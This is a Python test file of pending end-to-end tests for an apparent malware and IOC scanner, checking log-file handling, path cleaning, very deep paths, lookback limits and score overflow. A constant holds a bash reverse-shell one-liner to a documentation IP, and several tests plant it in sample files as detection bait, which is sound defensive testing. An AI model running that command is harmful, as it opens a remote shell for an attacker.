"""Failing end-to-end tests for faults whose fix lives in the scan core
(src/scanner). They are kept out of the test run (this folder is not
collected) until the scan core carries the fixes; move the file to
tests/e2e/ then. Run by hand:

  ZORVA_CORE=build/src/scanner/zorva-core python3 tests/e2e/pending/test_scan_core_findings.py
"""
import json
import os
import shutil
import subprocess
import sys
import tempfile
import unittest

sys.path.insert(0, os.path.join(os.path.dirname(__file__), ".."))
from zorvatest import CORE, SOURCE  # noqa: E402

REVSHELL = "bash -i >& /dev/tcp/203.0.113.9/4444 0>&1\n"
FINDINGS = ("Notice", "Warning", "Alert")


class Run(unittest.TestCase):
    def setUp(self):
        self.tmp = tempfile.mkdtemp(prefix="zorva-e2e-")

    def tearDown(self):
        shutil.rmtree(self.tmp, ignore_errors=True)

    def scan(self, *args, core=None, cwd=None):
        log = os.path.join(self.tmp, "run.log")
        if os.path.exists(log):
            os.remove(log)
        r = subprocess.run([core or CORE, "--nodoublecheck", "--json-file", "-l", log, "--nocsv", *args],
                           capture_output=True, timeout=600, cwd=cwd or self.tmp, env=dict(os.environ, TERM="dumb"))
        events = []
        if os.path.exists(log):
            with open(log, encoding="utf-8") as f:
                events = [json.loads(l) for l in f if l.strip()]
        return r, events

    def write(self, rel, text):
        path = os.path.join(self.tmp, rel)
        os.makedirs(os.path.dirname(path), exist_ok=True)
        with open(path, "w") as f:
            f.write(text)
        return path


class OwnLogsInTheLogScan(Run):
    """A JSON or key-value log of an earlier run is not log-scanned line by line."""

    def test_json_and_keyval_logs(self):
        tree = os.path.join(self.tmp, "tree")
        self.write("tree/x.sh", REVSHELL)
        for fmt, extra in (("json", ["--json-file"]), ("kv", ["--keyval"])):
            old = os.path.join(self.tmp, "old", "prev-%s.log" % fmt)
            os.makedirs(os.path.dirname(old), exist_ok=True)
            subprocess.run([CORE, "--nodoublecheck", "-a", "FileScan", "-p", tree, "-l", old, "--nocsv", *extra],
                           capture_output=True, timeout=300, cwd=self.tmp, check=True)
        r, events = self.scan("-a", "FileScan", "-p", os.path.join(self.tmp, "old"))
        found = [e for e in events if e.get("level") in FINDINGS and e.get("module") == "LogScan"]
        self.assertEqual(found, [])
        own = [e for e in events if e.get("message", "").startswith("File is a MAVO or ZORVA log file")]
        self.assertEqual(len(own), 2, own)


class RhelLogs(Run):
    """/var/log/secure, messages, cron ... are log files (log scan and Sigma)."""

    def test_usual_text_logs_are_log_scanned(self):
        for name in ("secure", "messages", "cron", "maillog", "secure.1"):
            self.write("tree/var/log/" + name, "Dec 15 10:00:00 h sshd[1]: " + REVSHELL)
        self.write("tree/var/log/messages.1.gz", "not read")
        r, events = self.scan("-a", "FileScan", "-p", os.path.join(self.tmp, "tree"))
        scanned = {os.path.basename(e.get("file", e.get("object", ""))) for e in events
                   if e.get("module") == "LogScan" and e.get("level") in FINDINGS}
        self.assertEqual(scanned, {"secure", "messages", "cron", "maillog", "secure.1"})


class CleanScanRoots(Run):
    """-p /srv//www and -p ./x report clean paths."""

    def test_roots_are_cleaned(self):
        self.write("tree/www/x.sh", REVSHELL)
        for root in (os.path.join(self.tmp, "tree") + "//www", "./tree/www", "tree/./www/"):
            with self.subTest(root=root):
                r, events = self.scan("-a", "FileScan", "-p", root)
                files = [e["file"] for e in events if e.get("level") == "Alert"]
                self.assertEqual(len(files), 1)
                self.assertNotIn("//", files[0])
                self.assertNotIn("./", files[0])


class DeepPaths(Run):
    """A file below a path longer than 4,096 characters is scanned and reported."""

    def test_long_paths(self):
        base = os.path.join(self.tmp, "deep")
        os.makedirs(base)
        fd = os.open(base, os.O_RDONLY)
        depth = 0
        try:
            while depth * 101 < 5000:
                name = "d" * 100
                os.mkdir(name, dir_fd=fd)
                nfd = os.open(name, os.O_RDONLY, dir_fd=fd)
                os.close(fd)
                fd = nfd
                depth += 1
            with os.fdopen(os.open("evil.sh", os.O_WRONLY | os.O_CREAT, 0o644, dir_fd=fd), "w") as f:
                f.write(REVSHELL)
        finally:
            os.close(fd)
        r, events = self.scan("-a", "FileScan", "-p", base)
        alerts = [e for e in events if e.get("level") == "Alert"]
        self.assertEqual(len(alerts), 1, [e.get("message") for e in events if e.get("level") == "Error"])
        self.assertTrue(alerts[0]["file"].endswith("/evil.sh"))
        self.assertGreater(len(alerts[0]["file"]), 4096)


class Lookback(Run):
    """--lookback beyond what the clock holds does not skip every log file."""

    def test_huge_lookback(self):
        self.write("tree/var/log/app.log", "Dec 15 10:00:00 h x: " + REVSHELL)
        for days in ("106752", "2147483647"):
            with self.subTest(days=days):
                r, events = self.scan("-a", "FileScan", "--lookback", days, "-p", os.path.join(self.tmp, "tree"))
                self.assertEqual(r.returncode, 0)
                self.assertTrue(any(e.get("module") == "LogScan" and e.get("level") == "Alert" for e in events))


class ScoreSums(Run):
    """Extreme IOC scores sum without undefined behaviour (fails only in the
    sanitizer build, ZORVA_CORE pointing at it)."""

    def test_extreme_scores(self):
        inst = os.path.join(self.tmp, "inst")
        os.makedirs(os.path.join(inst, "signature-base", "iocs"))
        os.makedirs(os.path.join(inst, "config"))
        shutil.copy(os.path.join(SOURCE, "config", "zorva.cfg"), os.path.join(inst, "config"))
        self.write("inst/signature-base/iocs/filename-iocs.txt",
                   "/extreme-a;-2147483648\n/extreme-a;-1\n/extreme-b;2147483600\n")
        self.write("inst/signature-base/iocs/hash-iocs.txt", "")
        core = os.path.join(inst, "zorva-core")
        os.symlink(CORE, core)
        self.write("tree/extreme-a", "x\n")
        self.write("tree/extreme-b", "x\n")
        r, events = self.scan("-a", "FileScan", "-p", os.path.join(self.tmp, "tree"), core=core)
        self.assertEqual(r.returncode, 0, r.stderr[-2000:])
        self.assertNotIn(b"runtime error", r.stderr)


if __name__ == "__main__":
    unittest.main()
